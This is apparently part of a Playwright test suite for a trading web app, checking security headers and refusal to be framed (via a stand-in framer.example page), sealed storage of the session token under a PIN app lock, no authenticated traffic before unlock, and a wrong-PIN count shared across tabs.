  const reply = await fetch(`${REST}/`);
  expect(reply.headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
  expect(reply.headers.get('x-frame-options')).toBe('DENY');
  expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
  expect(reply.headers.get('referrer-policy')).toBe('no-referrer');
  const meta = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await reply.text())?.[1];
  expect(reply.headers.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
  // Every page the build wrote has its rule in _headers, with its own policy and framing refused.
  const built = workerSlot().dir;
  const pages = readdirSync(built, { recursive: true, encoding: 'utf8' }).filter((f) => f.endsWith('.html'));
  expect(pages).toEqual(expect.arrayContaining(['index.html', 'chart.html', 'closed.html']));
  const headers = readFileSync(join(built, '_headers'), 'utf8');
  for (const file of pages) {
    expect(headers, file).toContain(`\n/${file}\n  Content-Security-Policy: `);
    const page = await fetch(`${REST}/${file}`);
    const own = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await page.text())?.[1];
    expect([`${own}; frame-ancestors 'none'`, `${own}; frame-ancestors 'self'`], file).toContain(
      page.headers.get('content-security-policy'),
    );
  }

  await page.route('http://framer.example/', (route) =>
    route.fulfill({ contentType: 'text/html', body: `<iframe id="app" src="${REST}/"></iframe>` }),
  );
  await page.goto('http://framer.example/');
  await page.waitForLoadState('load');
  const child = page.frames().find((f) => f !== page.mainFrame());
  expect(page.frames()).toHaveLength(2);
  expect(child!.url()).not.toBe(`${REST}/`);
  expect(await child!.locator(part.appRoot).count()).toBe(0);
});

const LOCK_PIN = '482193';

/** Logs in through the form, turns the app lock on with LOCK_PIN and gives the session's token. */
async function loginLocked(page: Page): Promise<string> {
  await page.goto('/');
  const token = await loginForToken(page);
  await turnOnAppLock(page, LOCK_PIN);
  return token;
}

/** Shows the lock or the login, and nothing of the account. */
async function expectNotOpen(page: Page): Promise<void> {
  await expect(pinLock(page).or(top(page).getByLabel('Username'))).toBeVisible();
  await expect(mainBar(page)).toHaveCount(0);
  await expect(page.locator(part.watchlistRow)).toHaveCount(0);
}

test('with the app lock on the token and the customer are stored only sealed; removing any stored key never opens the account', async ({
  page,
  context,
}) => {
  const token = await loginLocked(page);
  const sealed = ['Bearer ' + token, token, LOCK_PIN, 'Demo Trader'];
  expect(leaks(await storedTexts(page, context), sealed)).toEqual([]);
  const saved = await page.evaluate(() => Object.entries(localStorage));
  const lockKeys = saved.map(([key]) => key).filter((key) => /appLock/i.test(key));
  expect(lockKeys.length).toBeGreaterThan(0);
  const restore = () =>
    page.evaluate((entries) => {
      localStorage.clear();
      for (const [key, value] of entries) localStorage.setItem(key, value);
    }, saved);
  // Each stored key on its own, then every key of the lock at once.
  for (const removed of [...saved.map(([key]) => [key]), lockKeys]) {
    await restore();
    await page.evaluate((keys) => keys.forEach((key) => localStorage.removeItem(key)), removed);
    await page.reload();
    await expectNotOpen(page);
  }
  // With the vault gone, the session is gone: the lock does not come back either.
  await expect(top(page).getByLabel('Username')).toBeVisible();
  await restore();
  await page.reload();
  await expect(pinLock(page)).toBeVisible();
  await enterPin(page, LOCK_PIN);
  await expect(mainBar(page)).toBeVisible();
});

test('a locked cold start sends no authenticated request and opens no feed before the unlock; then starts as usual', async ({
  page,
}) => {
  await loginLocked(page);
  await control('requests', undefined, 'DELETE');
  // A start at the app's own address (a reload would come back to the lock's settings).
  await page.goto('/');
  await expect(pinLock(page)).toBeVisible();
  await page.waitForLoadState('networkidle');
  const authenticated = async () =>
    (await received('/api/')).filter((r) => r.headers.authorization?.startsWith('Bearer'));
  const feedConnections = async () => (await control<{ connections: number }>('feed')).connections;
  expect(await authenticated()).toEqual([]);
  expect(await feedConnections()).toBe(0);
  await expect(page.locator(part.watchlistRow)).toHaveCount(0);
  await expect(mainBar(page)).toHaveCount(0);

  await enterPin(page, LOCK_PIN);
  await expect(page.locator(part.watchlistRow).first()).toBeVisible();
  await expect.poll(async () => (await authenticated()).length).toBeGreaterThan(0);
  await expect.poll(feedConnections).toBeGreaterThan(0);
});

test('three tabs share one count of wrong PINs: four in one tab and one in another end the session in all', async ({
  page,
  context,
}) => {
  await loginLocked(page);
  const others = [await context.newPage(), await context.newPage()];
  for (const tab of [page, ...others]) {
    if (tab !== page) await tab.goto('/');
    else await tab.reload();
    await expect(pinLock(tab)).toBeVisible();
  }
  const [second, third] = others;
  for (const left of [4, 3, 2, 1]) {
    await enterPin(page, '000000');
    await expect(pinLock(page).getByRole('alert')).toHaveText(
      `Wrong PIN. ${left} ${left === 1 ? 'attempt' : 'attempts'} left.`,
    );
  }
  await enterPin(second!, '000000');
  for (const tab of [page, second, third]) {
    await expect(top(tab!).getByLabel('Username')).toBeVisible();
    await expect(pinLock(tab!)).toHaveCount(0);
    await expect(mainBar(tab!)).toHaveCount(0);
  }
  await third!.reload();
  await expect(top(third!).getByLabel('Username')).toBeVisible();
  await expect(pinLock(third!)).toHaveCount(0);
});
